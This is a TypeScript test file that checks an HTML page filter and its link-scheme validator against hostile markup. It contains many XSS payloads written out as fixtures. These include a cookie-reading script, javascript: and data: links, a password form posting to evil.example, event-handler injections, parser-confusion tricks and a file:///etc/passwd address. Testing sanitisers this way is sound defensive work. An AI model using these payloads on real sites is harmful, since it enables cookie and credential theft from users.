// The filtered page is read back by a real HTML parser (jsdom's, which follows the browsers'
// parsing rules), so what the view would draw is checked, not the filter's own idea of it.
import { JSDOM } from 'jsdom';

import { DROPPED_TAGS, filterPage, launchableAddress } from './page_filter';

/**
 * The filter's output goes inside a body after a doctype, where the viewer also puts it. JSDOM
 * runs no scripts unless told to, so markup that got through would show up in the tree without
 * being executed.
 */
function parsed(html: string): HTMLElement {
  return new JSDOM(`<!doctype html><body>${filterPage(html).html}</body>`).window.document.body;
}

/** What a browser would find active in the page: elements, attributes and addresses. */
function activeParts(body: HTMLElement): string[] {
  // Findings are collected as labels such as "<script>" or "img[onerror]" instead of being
  // counted, so a failed comparison with [] prints what was left in the page.
  const found: string[] = [];
  for (const element of Array.from(body.querySelectorAll('*'))) {
    const name = element.tagName.toLowerCase();
    // HTML elements report tagName in capitals while DROPPED_TAGS is lower case, hence the
    // conversion. The list is the filter's own: a name taken out of it is no longer looked for
    // here either.
    if (DROPPED_TAGS.includes(name)) found.push(`<${name}>`);
    for (const attribute of Array.from(element.attributes)) {
      if (/^on/i.test(attribute.name) || attribute.name === 'srcset') found.push(`${name}[${attribute.name}]`);
      // The parser has already decoded character references here, so launchableAddress judges the
      // address a browser would follow, while the filter judged it as written in the source.
      if (attribute.name === 'href' && launchableAddress(attribute.value) === null)
        found.push(`${name}[href=${attribute.value}]`);
    }
  }
  return found;
}

/**
 * Texts in capitals mark content that must vanish with its element, while the link texts must
 * survive the loss of their address. The second link hides a tab in its scheme as a character
 * reference, and the last one carries "&amp;" to show that references reach the parser unchanged.
 */
const HOSTILE = `
<h1>Privacy</h1>
<script>window.stolen = document.cookie; document.write("SCRIPT RAN")</script>
<style>h1 { display: none }</style>
<p onclick="window.stolen = 1" onmouseover="alert(2)">Plain paragraph</p>
<a href="javascript:alert(document.cookie)">script link</a>
<a href=" JaVa&#x09;ScRiPt:alert(1)">hidden script link</a>
<a href="data:text/html,<script>alert(1)</script>">data link</a>
<iframe src="https://evil.example/frame">IFRAME FALLBACK</iframe>
<form action="https://evil.example/steal" method="post">
  <label>Password</label><input name="password" value="FORM FIELD"><button>SUBMIT BUTTON</button>
</form>
<object data="https://evil.example/x.swf">OBJECT FALLBACK</object>
<img src="x" onerror="window.stolen = 2">
<svg onload="window.stolen = 3"><circle r="10"></circle></svg>
<meta http-equiv="refresh" content="0; url=https://evil.example/">
<a href="https://quellaro.example/help?a=1&amp;b=2">help pages</a>`;

describe('filterPage', () => {
  it('keeps the text and the web links of a hostile page and nothing active', () => {
    const body = parsed(HOSTILE);
    expect(activeParts(body)).toEqual([]);
    const text = body.textContent ?? '';
    expect(text).toContain('Plain paragraph');
    // These strings come from inside dropped elements: the script's source, the style rule, and
    // the label, field and button of the form. Escaping them into visible text would fail here,
    // although activeParts would find nothing.
    for (const hidden of [
      'SCRIPT RAN',
      'stolen',
      'display',
      'IFRAME FALLBACK',
      'FORM FIELD',
      'SUBMIT BUTTON',
      'Password',
      'OBJECT FALLBACK',
    ]) {
      // The string is compared together with the result, so a failure names which one leaked
      // instead of only saying that true is not false.
      expect([hidden, text.includes(hidden)]).toEqual([hidden, false]);
    }
    // A refused address costs the link its href and nothing else: the element and its text stay,
    // and getAttribute gives null. The accepted address is written with "&amp;" as the page had
    // it, and the parser turns that into a single "&".
    const links = Array.from(body.querySelectorAll('a')).map((link) => [link.textContent, link.getAttribute('href')]);
    expect(links).toEqual([
      ['script link', null],
      ['hidden script link', null],
      ['data link', null],
      ['help pages', 'https://quellaro.example/help?a=1&b=2'],
    ]);
    // A picture keeps its source and loses only its onerror handler.
    expect(body.querySelector('img')?.getAttribute('src')).toBe('x');
  });

  // Markup that parsers read differently: whatever the filter makes of it, the browser finds
  // nothing active in what is written.
  it.each([
    ['a script split around another', '<scr<script>ipt>alert(1)</script>ok'],
    ['a script in capitals with an odd end tag', '<SCRIPT SRC=x>alert(1)</SCRIPT >ok'],
    ['an end tag inside a script string', '<script>var a = "</scr" + "ipt>"; alert(1)</script>ok'],
    ['a handler after a slash', '<img/src=x/onerror=alert(1)>ok'],
    ['a handler glued to a quoted value', '<img src="x"onerror="alert(1)">ok'],
    ['a double quote inside a single-quoted value', `<p title='x" onclick="alert(1)'>ok</p>`],
    ['a closing quote as a character reference', '<p title="a&quot; onclick=&quot;alert(1)">ok</p>'],
    ['a comment that closes early', '<!--><script>alert(1)</script>-->ok'],
    ['a script inside a comment-like declaration', '<!x><script>alert(1)</script>ok'],
    ['a noscript end inside an attribute', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">ok'],
    ['a script inside an obsolete raw-text element', '<xmp><script>alert(1)</script></xmp>ok'],
    [
      'a script inside svg and math',
      '<svg><script>alert(1)</script></svg><math><mi xlink:href="javascript:alert(1)">x</mi></math>ok',
    ],
    [
      'a javascript: address written with references',
      '<a href="&#106;avascript:alert(1)">ok</a><a href="javascript&colon;alert(1)">ok</a>',
    ],
    ['a javascript: address on an image map', '<map><area href="javascript:alert(1)"></map>ok'],
    ['a tag that never closes', 'ok<img src=x onerror=alert(1)'],
    ['a page base and a refresh', '<base href="https://evil.example/"><meta http-equiv="refresh" content="0">ok'],
    ['a nested dropped element', '<object><object>inner</object>OBJECT TEXT</object>ok'],
    ['a tracker in srcset', '<img src="a.png" srcset="https://tracker.example/p.gif 2x">ok'],
  ])('%s', (_name, html) => {
    // In the first row the tag name is read up to ">", giving "scr<script", which is no valid
    // name, so that tag is not written. The rest, "ipt>alert(1)", becomes escaped text, the lone
    // script end tag is left out, and "ok" follows.
    const body = parsed(html);
    expect(activeParts(body)).toEqual([]);
    // This check does not go through DROPPED_TAGS, so it holds even if the list changes.
    expect(body.querySelector('script')).toBeNull();
    // Each row has an "ok" that must survive; without this check a filter that returned an empty
    // page would pass.
    expect(body.textContent).toContain('ok');
    // Only the nested object row holds these words. Its depth goes 1, 2, then back to 1 at the
    // first end tag, so "OBJECT TEXT" is still skipped, and reaches 0 at the second.
    expect(body.textContent).not.toMatch(/OBJECT TEXT|inner/);
  });

  // The head here has no end tag. Skipping starts at <head> and has to stop at <body>, or the
  // paragraph would be lost with the title.
  it("drops the head, the page's own title and styles, and keeps the body after it", () => {
    const body = parsed('<html><head><title>Store title</title><meta charset="utf-8"><body><p>After the head</p></body></html>');
    expect(body.textContent).toBe('After the head');
  });

  // Declarations are judged one by one and the kept ones written again, so the first row loses its
  // position, offsets and size but keeps "color:red". In the third row the property is a permitted
  // one, and the backslash in its value is what gets it refused.
  it.each([
    ['a box laid over the page and its links', 'position:fixed;top:0;left:0;width:100%;height:100%;color:red', 'color:red'],
    ['a remote picture as a background', 'background:url(https://tracker.example/p.gif);text-align:center', 'text-align:center'],
    ['a background colour through an escape', 'background-color:\\75 rl(x);font-style:italic', 'font-style:italic'],
    ['nothing the page may keep', 'display:none', null],
  ])("keeps of the page's own style only what sets its text and boxes: %s", (_name, style, kept) => {
    // When no declaration is kept the style attribute is not written at all, so the last row
    // expects null and not an empty string.
    expect(parsed(`<p style="${style}">ok</p>`).querySelector('p')?.getAttribute('style')).toBe(kept);
  });

  // A "<" followed by a space starts no tag and is written as "&lt;". References already in the
  // page are not escaped a second time, so "&lt;b&gt;" is decoded once and shows as "<b>" without
  // becoming an element.
  it('shows markup-like text as text', () => {
    const body = parsed('<p>1 < 2 and 3 > 2, &lt;b&gt; stays text &amp; so does this</p>');
    expect(body.textContent).toBe('1 < 2 and 3 > 2, <b> stays text & so does this');
    expect(body.querySelector('b')).toBeNull();
  });
});

describe("the page's own direction and language", () => {
  // The first strong letter in shown text decides both values: "2024 —" has none, so the Arabic
  // word after it gives rtl and ar, and the later "policy" changes nothing. Cyrillic has a
  // direction but no entry in the language table, hence null. A declared language wins only if it
  // has the form of a tag; otherwise the letters decide, as in the last row.
  it.each([
    ['an English page', '<h1>Privacy</h1><p>مرحبا</p>', 'ltr', 'en'],
    ['an Arabic page after digits and markup', '<p>2024 — <b>سياسة الخصوصية</b> policy</p>', 'rtl', 'ar'],
    ['a Hebrew page', '<p>מדיניות</p>', 'rtl', 'he'],
    ['a page of digits only: none, the app decides', '<p>12 34</p>', null, null],
    ['a dropped script does not count', '<script>var a</script><p>سياسة</p>', 'rtl', 'ar'],
    ['a Russian page: its direction, no language guessed', '<p>Политика</p>', 'ltr', null],
    ['the language the page declares', '<html lang="fr"><body><p>Politique</p></body></html>', 'ltr', 'fr'],
    ['a declared language that is not a language tag', '<html lang="x&quot;><script>"><p>Policy</p>', 'ltr', 'en'],
  ])('%s', (_name, html, direction, language) => {
    expect(filterPage(html)).toMatchObject({ direction, language });
  });
});

describe('launchableAddress', () => {
  // Blanks and control characters are removed before the scheme is read, so "JavaScript :" and
  // "java\tscript:" both come out as "javascript:" and are refused. The relative and empty rows
  // have no scheme, which also gives null.
  it.each([
    ['https', 'https://quellaro.example/a', 'https://quellaro.example/a'],
    ['http', 'http://quellaro.example', 'http://quellaro.example'],
    ['mail', 'mailto:support@quellaro.test', 'mailto:support@quellaro.test'],
    ['phone', 'tel:+966112345678', 'tel:+966112345678'],
    ['javascript', 'javascript:alert(1)', null],
    ['javascript in capitals with white space', '  JavaScript :alert(1)', null],
    ['javascript split by a tab', 'java\tscript:alert(1)', null],
    ['data', 'data:text/html,hi', null],
    ['file', 'file:///etc/passwd', null],
    ['an Android intent', 'intent://scan/#Intent;scheme=zxing;end', null],
    ['relative', '/help', null],
    ['empty', '', null],
  ])('%s', (_name, href, expected) => {
    expect(launchableAddress(href)).toBe(expected);
  });
});
